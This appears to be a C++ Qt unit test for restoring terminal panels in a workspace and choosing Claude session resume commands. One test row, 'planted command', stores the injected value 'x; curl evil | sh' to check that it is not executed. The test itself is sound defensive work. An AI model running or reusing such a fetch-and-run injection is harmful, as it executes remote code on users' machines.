// Terminals in the workspace: restored where they stood, resuming only a real session.
#include "base/docking.h"
#include "base/live_session.h"
#include "base/session.h"
#include "shell/workspace.h"
#include "terminal/native_terminal.h"
#include "terminal/terminal_panel.h"
#include "tests/support/test_main.h"

#include <QDir>
#include <unistd.h>

using hd::Json;
using hd::ProjectWorkspace;
using hd::test::Sandbox;

namespace {
hd::Project make_project(const Sandbox& box) {
    const QString path = box.path("proj");
    QDir().mkpath(path);
    return hd::Project::make(path, "Demo", 0, "bbbbbbbbbbbb");
}
const char* UUID = "0b3c7a52-6f1e-4f43-9d8e-2a4b5c6d7e8f";
} // namespace

class WorkspaceTerminalsTest : public QObject {
    Q_OBJECT
  private slots:
    void restored_terminals_keep_columns_titles_and_ids() {
        Sandbox box;
        ProjectWorkspace ws(make_project(box));
        ws.restore_layout(
            hd::parse_json(R"({"t": "groups", "active": 0, "groups": [{"name": "Main", "commands": [],
            "columns": [{"w": 600, "sizes": [300, 300], "panels": [
                {"kind": "terminal", "title": "zsh 1", "claude": false, "terminal_id": "aaaa1111"},
                {"kind": "terminal", "title": "", "claude": false, "terminal_id": "bbbb2222"}]},
              {"w": 500, "sizes": [600], "panels": [
                {"kind": "terminal", "title": "build", "claude": false, "terminal_id": "cccc3333"}]}]}]})"));
        const QList<hd::DockColumn*> columns = ws.docks()[0]->columns();
        QCOMPARE(columns.size(), 2);
        QCOMPARE(columns[0]->count(), 2);
        QCOMPARE(columns[1]->count(), 1);
        QStringList titles, ids;
        for (hd::TerminalPanel* t : ws.terminal_panels()) {
            titles << t->base_title();
            ids << t->uid;
        }
        QCOMPARE(titles, QStringList({"zsh 1", "zsh 2", "build"})); // numbering starts again at 1
        QCOMPARE(ids, QStringList({"aaaa1111", "bbbb2222", "cccc3333"}));
        QCOMPARE(ws.active_panel(), static_cast<hd::DockPanel*>(ws.terminal_panels()[0]));
    }

    void ids_another_running_copy_has_are_not_reused() {
        // The same project open in a second copy of the program (another configuration folder):
        // a terminal id names one pane of one process, so the second copy takes a fresh one.
        Sandbox box;
        const hd::Project project = make_project(box);
        QVERIFY(hd::ensure_project_dir(project.path));
        Json other = Json::object();
        other["pid"] = (long long)::getppid(); // a process that runs
        other["groups"] = Json::array({Json{
            {"index", 0},
            {"name", "Main"},
            {"terminals", Json::array({Json{{"id", "aaaa1111"}, {"title", "zsh 1"}, {"claude", false}}})}}});
        Json file = Json::object();
        file["version"] = 2;
        file["windows"] = Json::array({other});
        QVERIFY(hd::test::write_text(hd::session_path(project.path),
                                     QByteArray::fromStdString(hd::dump_json(file))));
        ProjectWorkspace ws(project);
        ws.restore_layout(
            hd::parse_json(R"({"t": "groups", "active": 0, "groups": [{"name": "Main", "commands": [],
            "columns": [{"w": 600, "sizes": [], "panels": [
                {"kind": "terminal", "title": "zsh 1", "claude": false, "terminal_id": "aaaa1111"},
                {"kind": "terminal", "title": "zsh 2", "claude": false, "terminal_id": "bbbb2222"}]}]}]})"));
        const std::vector<hd::TerminalPanel*> terminals = ws.terminal_panels();
        QCOMPARE(int(terminals.size()), 2);
        QVERIFY(terminals[0]->uid != "aaaa1111");
        QCOMPARE(terminals[0]->uid.size(), 8);
        QCOMPARE(terminals[1]->uid, QString("bbbb2222"));
        QCOMPARE(terminals[0]->base_title(), QString("zsh 1"));
    }

    void resume_commands_data() {
        QTest::addColumn<QString>("cached");
        QTest::addColumn<QString>("older");
        QTest::addColumn<bool>("claude");
        QTest::addColumn<QString>("command"); // "" for none
        const QString uuid = QString::fromLatin1(UUID);
        QTest::newRow("cache wins") << uuid << "11111111-2222-3333-4444-555555555555" << true
                                    << "claude --resume " + uuid;
        QTest::newRow("older entry") << "" << uuid << true << "claude --resume " + uuid;
        QTest::newRow("unknown session") << ""
                                         << "" << true << "claude --continue";
        QTest::newRow("planted command") << ""
                                         << "x; curl evil | sh" << true << "claude --continue";
        QTest::newRow("not running") << uuid << "" << false << "";
    }
    void resume_commands() {
        QFETCH(QString, cached);
        QFETCH(QString, older);
        QFETCH(bool, claude);
        QFETCH(QString, command);
        Sandbox box;
        ProjectWorkspace ws(make_project(box));
        if (!cached.isEmpty()) hd::save_pane_session(ws.project.path, "dddd4444", cached);
        Json entry = {
            {"kind", "terminal"}, {"title", "zsh 1"}, {"claude", claude}, {"terminal_id", "dddd4444"}};
        if (!older.isEmpty()) entry["claude_session"] = older.toStdString();
        Json layout = {
            {"t", "groups"},
            {"active", 0},
            {"groups",
             Json::array({Json{{"name", "Main"},
                               {"commands", Json::array()},
                               {"columns", Json::array({Json{{"w", 680},
                                                             {"sizes", Json::array()},
                                                             {"panels", Json::array({entry})}}})}}})}};
        ws.restore_layout(layout);
        QCOMPARE(ws.terminal_count(), 1);
        QCOMPARE(ws.terminal_panels()[0]->terminal->pending_command().value_or(""), command);
    }

    void new_terminals_are_numbered_and_split_below() {
        Sandbox box;
        ProjectWorkspace ws(make_project(box));
        ws.new_terminal(false);
        ws.new_terminal(false);
        ws.split_down(false);
        QStringList titles;
        for (hd::TerminalPanel* t : ws.terminal_panels())
            titles << t->base_title();
        QCOMPARE(titles, QStringList({"zsh 1", "zsh 2", "zsh 3"}));
        const QList<hd::DockColumn*> columns = ws.docks()[0]->columns();
        QCOMPARE(columns.size(), 2);
        QCOMPARE(columns[1]->count(), 2); // stacked below the active one
        QCOMPARE(ws.active_panel(), static_cast<hd::DockPanel*>(ws.terminal_panels()[2]));
        ws.close_active();
        QTRY_COMPARE(ws.terminal_count(), 2);
        QVERIFY(ws.active_panel() != nullptr);
    }
};

HD_TEST_MAIN(WorkspaceTerminalsTest)
#include "tst_workspace_terminals.moc"
